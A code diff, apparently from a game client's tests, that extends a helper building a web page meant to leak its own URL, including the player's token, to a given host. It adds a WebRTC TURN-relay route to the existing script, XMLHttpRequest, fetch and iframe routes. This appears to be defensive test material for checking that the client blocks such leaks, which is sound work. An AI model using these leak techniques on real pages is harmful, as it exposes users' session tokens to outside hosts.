@@ -858,8 +858,8 @@ void Outside::openActivityPage(int millis)
 }
 
 // The markup of a page of the game's own service that sends its own address, with the player's token, to `to` in
-// every way it can: by script, by markup alone under a referrer policy that gives the whole address, and from frames
-// of every kind.
+// every way it can: by script, by markup alone under a referrer policy that gives the whole address, from frames of
+// every kind, and through a peer-to-peer relay.
 QByteArray leakingPage(const QString& to)
 {
     const QByteArray host = to.toUtf8();
@@ -888,6 +888,10 @@ QByteArray leakingPage(const QString& to)
            "const x = new XMLHttpRequest(); x.open('GET', to); x.send();"
            "const f = document.createElement('iframe'); document.body.appendChild(f);"
            "f.contentDocument.write(\"<img src='\" + to + \"'>\"); f.contentWindow.fetch(to, {mode: 'no-cors'});"
+           "const peer = new f.contentWindow.RTCPeerConnection({iceServers: [{urls: 'turn:" +
+           host +
+           "?transport=tcp', username: 'u', credential: 'c'}]}); peer.createDataChannel('d');"
+           "peer.createOffer().then(offer => peer.setLocalDescription(offer)); window.peer = peer;"
            "</script></body></html>";
 }
 
